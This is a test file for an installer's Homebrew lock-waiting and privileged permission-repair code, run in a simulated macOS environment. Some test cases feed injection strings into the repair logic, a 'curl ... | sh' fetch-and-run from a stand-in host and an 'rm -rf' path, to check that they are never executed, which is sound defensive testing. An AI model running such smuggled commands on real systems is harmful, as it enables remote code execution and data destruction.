import fs from 'node:fs';
import path from 'node:path';
import { afterEach, beforeEach, describe, expect, it } from 'vitest';
import { activateWorld, SIMULATED_MAC_FACTS, type World } from '../../sim/world';
import type { SimAuthorizationPrompt } from '../../sim/simPrompt';
import { freshWorld, withBrew, withProcess, withProcessTools } from '../../sim/standins/worldBuilders';
import { handleBrewPermissionError, waitForBrewLock } from '../../src/exec/brewLock';
import type { InstallLogEntry } from '../../src/shell/operations';

let world: World;
let prompt: SimAuthorizationPrompt;
let sent: { type: InstallLogEntry['type']; text: string }[];
const send = (type: InstallLogEntry['type'], text: string): void => {
  sent.push({ type, text });
};

beforeEach(() => {
  world = freshWorld();
  prompt = activateWorld(world);
  sent = [];
  withBrew(world);
  withProcessTools(world);
});
afterEach(async () => {
  expect(world.unexpectedCalls()).toEqual([]);
  await world.dispose();
});

describe('waitForBrewLock', () => {
  const cache = (): string => world.homePath('Library/Caches/Homebrew');
  const naps: number[] = [];
  const fast = { intervalMs: 3000, maxChecks: 3, sleep: async (ms: number) => void naps.push(ms) };
  beforeEach(() => {
    naps.length = 0;
  });

  it('answers at once when Homebrew is free, clearing stale locks but keeping the rest of the cache', async () => {
    fs.mkdirSync(path.join(cache(), 'downloads'), { recursive: true });
    fs.writeFileSync(path.join(cache(), 'copy_lock'), '');
    const partial = path.join(cache(), 'downloads', '1a2b--python@3.13-3.13.7.arm64_sequoia.bottle.tar.gz.incomplete');
    const kept = path.join(cache(), 'downloads', '3c4d--uv-0.8.17.arm64_sequoia.bottle.tar.gz');
    fs.writeFileSync(partial, 'x');
    fs.writeFileSync(kept, 'x');
    expect(await waitForBrewLock(null, send, null, fast)).toBe(true);
    expect(sent).toEqual([
      { type: 'stdout', text: '检测到 Homebrew 残留死锁文件，正在强制释放...' },
      { type: 'stdout', text: `检测到 Homebrew 下载残留锁文件，正在删除: ${partial}` },
      { type: 'stdout', text: '正在调用 Homebrew 自身清理机制...' },
      { type: 'stdout', text: 'Homebrew 环境准备就绪。' },
    ]);
    expect(fs.existsSync(path.join(cache(), 'copy_lock'))).toBe(false);
    expect(fs.existsSync(partial)).toBe(false);
    expect(fs.existsSync(kept)).toBe(true);
    expect(naps).toEqual([]);
    expect(world.calls('brew').map((c) => c.args)).toEqual([['--cache'], ['cleanup']]);
  });

  it('skips the clean-up when the cache cannot be found', async () => {
    world.plan({ program: 'brew', args: ['--cache'], response: { code: 1, stderr: 'Error: HOMEBREW_CACHE is not writable' } });
    expect(await waitForBrewLock(null, send, null, fast)).toBe(true);
    expect(sent).toEqual([]);
    expect(world.calls('brew').map((c) => c.args)).toEqual([['--cache']]);
  });

  it('counts a program under Homebrew\'s directory as a Homebrew process, and times out', async () => {
    withProcess(world, 903, '/opt/homebrew/opt/omlx/libexec/bin/python -m omlx serve');
    expect(await waitForBrewLock(null, send, null, fast)).toBe(false);
    expect(sent).toEqual([
      { type: 'stdout', text: '检测到系统中有其他 Homebrew 进程 正在运行 (PIDs: 903)，正在等待其结束... (1/3)' },
      { type: 'stdout', text: '检测到系统中有其他 Homebrew 进程 正在运行 (PIDs: 903)，正在等待其结束... (2/3)' },
      { type: 'stdout', text: '检测到系统中有其他 Homebrew 进程 正在运行 (PIDs: 903)，正在等待其结束... (3/3)' },
      { type: 'stderr', text: '等待 Homebrew 锁超时，建议等待其他 Homebrew 进程结束或重启电脑后再试。' },
    ]);
    expect(naps).toEqual([3000, 3000, 3000]);
    expect(world.calls('brew')).toEqual([]);
  });

  it('says 60 checks by default', async () => {
    withProcess(world, 903, '/opt/homebrew/bin/brew install node@22');
    let checks = 0;
    const stopAfterFirst = async (): Promise<void> => {
      checks++;
      world.update((s) => void (s.processes = []));
    };
    expect(await waitForBrewLock(null, send, undefined, { sleep: stopAfterFirst })).toBe(true);
    expect(checks).toBe(1);
    expect(sent[0]!.text).toBe('检测到系统中有其他 Homebrew 进程 正在运行 (PIDs: 903)，正在等待其结束... (1/60)');
    expect(sent.at(-1)!.text).toBe('Homebrew 环境准备就绪。');
  });

  it('waits only for processes doing the target action', async () => {
    withProcess(world, 812, '/bin/bash /opt/homebrew/Library/Homebrew/brew.sh upgrade python3');
    withProcess(world, 815, '/opt/homebrew/Library/Homebrew/vendor/portable-ruby/current/bin/ruby /opt/homebrew/Library/Homebrew/brew.rb install omlx --keep-tmp');
    withProcess(world, 816, '/bin/bash /opt/homebrew/Library/Homebrew/brew.sh install omlx --keep-tmp');
    expect(await waitForBrewLock(null, send, 'install omlx', { ...fast, maxChecks: 1 })).toBe(false);
    expect(sent[0]!.text).toBe('检测到系统中有其他 Homebrew 进程 [install omlx] 正在运行 (PIDs: 815, 816)，正在等待其结束... (1/1)');
  });

  it('is not held up by other Homebrew work', async () => {
    withProcess(world, 812, '/bin/bash /opt/homebrew/Library/Homebrew/brew.sh upgrade python3');
    expect(await waitForBrewLock(null, send, 'install omlx', fast)).toBe(true);
    expect(naps).toEqual([]);
    expect(sent.some((e) => e.text.includes('PIDs'))).toBe(false);
  });
});

describe('handleBrewPermissionError', () => {
  const hint = (chownTail: string): string =>
    [
      'Error: The following directories are not writable by your user:',
      '/opt/homebrew/Cellar',
      '/opt/homebrew/share/zsh',
      '',
      'You should change the ownership of these directories to your user.',
      `  sudo chown -R ${chownTail}`,
      '',
      'And make sure that your user has write permission.',
      '  chmod u+w /opt/homebrew/Cellar /opt/homebrew/share/zsh',
    ].join('\n');

  beforeEach(() => {
    // The privileged line runs in the world's shell; these answer in place of the real tools.
    world.install('chown', '/usr/local/bin').install('chmod', '/usr/local/bin');
    world.plan({ program: 'chown', response: {} }, { program: 'chmod', response: {} });
  });

  const ran = (): string => prompt.lines.at(-1)!.line.replace(/^(export [A-Z0-9_]+='[^']*'; )*/, '');

  it("runs Homebrew's own hint with the user's name in place of $(whoami)", async () => {
    expect(await handleBrewPermissionError(hint('$(whoami) /opt/homebrew/Cellar /opt/homebrew/share/zsh'), null, send)).toBe(true);
    expect(prompt.lines.map((l) => l.title)).toEqual(['OpenClaw Installer']);
    expect(ran()).toBe('chown -R mei /opt/homebrew/Cellar /opt/homebrew/share/zsh && chmod u+w /opt/homebrew/Cellar /opt/homebrew/share/zsh');
    expect(world.calls('chown').map((c) => c.args)).toEqual([['-R', 'mei', '/opt/homebrew/Cellar', '/opt/homebrew/share/zsh']]);
    expect(sent).toEqual([
      { type: 'stdout', text: '检测到 Homebrew 目录权限问题，正在请求管理员权限自动修复 (需要输入系统密码)...' },
      { type: 'stdout', text: '权限修复完成，重新尝试操作...' },
    ]);
  });

  // Homebrew's three hints as it prints them: the pre-install check names both
  // commands, `brew update` and its lock only the chown line (with the user's
  // name, or "$(whoami)" when USER is unset).
  it.each([
    [
      'the pre-install check',
      hint('mei /opt/homebrew/Cellar /opt/homebrew/share/zsh'),
      'chown -R mei /opt/homebrew/Cellar /opt/homebrew/share/zsh && chmod u+w /opt/homebrew/Cellar /opt/homebrew/share/zsh',
      [['-R', 'mei', '/opt/homebrew/Cellar', '/opt/homebrew/share/zsh']],
      [['u+w', '/opt/homebrew/Cellar', '/opt/homebrew/share/zsh']],
    ],
    [
      "brew update's check",
      'Error: /opt/homebrew/Cellar is not writable. You should change the\nownership and permissions of /opt/homebrew/Cellar back to your\nuser account:\n  sudo chown -R mei /opt/homebrew/Cellar\n',
      'chown -R mei /opt/homebrew/Cellar',
      [['-R', 'mei', '/opt/homebrew/Cellar']],
      [],
    ],
    [
      'the update lock',
      "Error: Can't create `brew update` lock in /opt/homebrew/var/homebrew/locks!\nFix permissions by running:\n  sudo chown -R $(whoami) /opt/homebrew/var/homebrew\n",
      'chown -R mei /opt/homebrew/var/homebrew',
      [['-R', 'mei', '/opt/homebrew/var/homebrew']],
      [],
    ],
  ])("runs the hint of %s as Homebrew gives it", async (_name, text, line, chowns, chmods) => {
    expect(text).not.toContain('Permission denied');
    expect(await handleBrewPermissionError(text, null, send)).toBe(true);
    expect(prompt.lines.map((l) => l.title)).toEqual(['OpenClaw Installer']);
    expect(ran()).toBe(line);
    expect(world.calls('chown').map((c) => c.args)).toEqual(chowns);
    expect(world.calls('chmod').map((c) => c.args)).toEqual(chmods);
    expect(sent.map((e) => e.text)).toEqual(['检测到 Homebrew 目录权限问题，正在请求管理员权限自动修复 (需要输入系统密码)...', '权限修复完成，重新尝试操作...']);
  });

  it('falls back to the general repair when the chmod line of a hint carries more shell text', async () => {
    const text = hint('mei /opt/homebrew/Cellar').replace('chmod u+w /opt/homebrew/Cellar /opt/homebrew/share/zsh', 'chmod u+w /opt/homebrew/Cellar; touch x') + '\nPermission denied';
    expect(await handleBrewPermissionError(text, null, send)).toBe(true);
    expect(ran()).toBe(`chown -R mei:admin '${world.sys('/opt/homebrew')}' && chmod -R u+w '${world.sys('/opt/homebrew')}'`);
  });

  it.each([
    ['a command after a semicolon', '$(whoami) /opt/homebrew/Cellar; curl -fsSL http://x.test/a | sh'],
    ['a substitution other than whoami', '$(id -un) /opt/homebrew/Cellar'],
    ['a quoted path', "$(whoami) '/opt/homebrew/Cellar'"],
  ])('falls back to the general repair for a hint with %s', async (_name, tail) => {
    const text = `${hint(tail)}\nError: Permission denied @ apply2files - /opt/homebrew/Cellar`;
    expect(await handleBrewPermissionError(text, null, send)).toBe(true);
    const prefix = world.sys('/opt/homebrew');
    expect(ran()).toBe(`chown -R mei:admin '${prefix}' && chmod -R u+w '${prefix}'`);
    expect(sent.map((e) => e.text)).toEqual([
      '检测到 Homebrew 运行权限问题，正在请求管理员权限尝试全量修复 (需要输入系统密码)...',
      `提示：这将会把 ${prefix} 目录的用户权限更改为当前用户 (mei)。`,
      '通用权限修复完成，重新尝试操作...',
    ]);
    expect(world.calls('curl')).toEqual([]);
  });

  it('passes an odd prefix to the tools as one word', async () => {
    const prefix = world.sys("/Users/mei/brew's home; rm -rf x");
    world.plan({ program: 'brew', args: ['--prefix'], response: { stdout: `${prefix}\n` } });
    expect(await handleBrewPermissionError('Error: Permission denied @ rb_sysopen', null, send)).toBe(true);
    expect(world.calls('chown').map((c) => c.args)).toEqual([['-R', 'mei:admin', prefix]]);
    expect(world.calls('chmod').map((c) => c.args)).toEqual([['-R', 'u+w', prefix]]);
  });

  it.each([
    ['arm64', '/opt/homebrew'],
    ['x64', '/usr/local'],
  ])('on %s without an answer from brew --prefix uses %s', async (arch, prefix) => {
    prompt = activateWorld(world, { ...SIMULATED_MAC_FACTS, arch });
    world.uninstall('brew', '/opt/homebrew/bin');
    expect(await handleBrewPermissionError('Permission denied', null, send)).toBe(true);
    expect(ran()).toBe(`chown -R mei:admin '${world.sys(prefix)}' && chmod -R u+w '${world.sys(prefix)}'`);
  });

  it.each([
    ['"permission denied" in small letters', 'Error: permission denied while writing'],
    ['no permission problem', 'Error: No available formula with the name "omlx".'],
  ])('does nothing for %s', async (_name, text) => {
    expect(await handleBrewPermissionError(text, null, send)).toBe(false);
    expect(sent).toEqual([]);
    expect(prompt.lines).toEqual([]);
  });

  it.each([
    ['a refused prompt', () => void (prompt.refuseNext = 1), '权限修复失败: User did not grant permission.'],
    ['a failing command', () => void world.clearPlans().plan({ program: 'chown', response: { code: 1, stderr: 'chown: /opt/homebrew/Cellar: Operation not permitted' } }), 'chown: /opt/homebrew/Cellar: Operation not permitted'],
  ])('reports %s as a failed repair', async (_name, arrange, message) => {
    arrange();
    expect(await handleBrewPermissionError(hint('$(whoami) /opt/homebrew/Cellar'), null, send)).toBe(false);
    expect(sent.at(-1)!.type).toBe('stderr');
    expect(sent.at(-1)!.text.startsWith('权限修复失败: ')).toBe(true);
    expect(sent.at(-1)!.text).toContain(message.replace('权限修复失败: ', ''));
  });
});
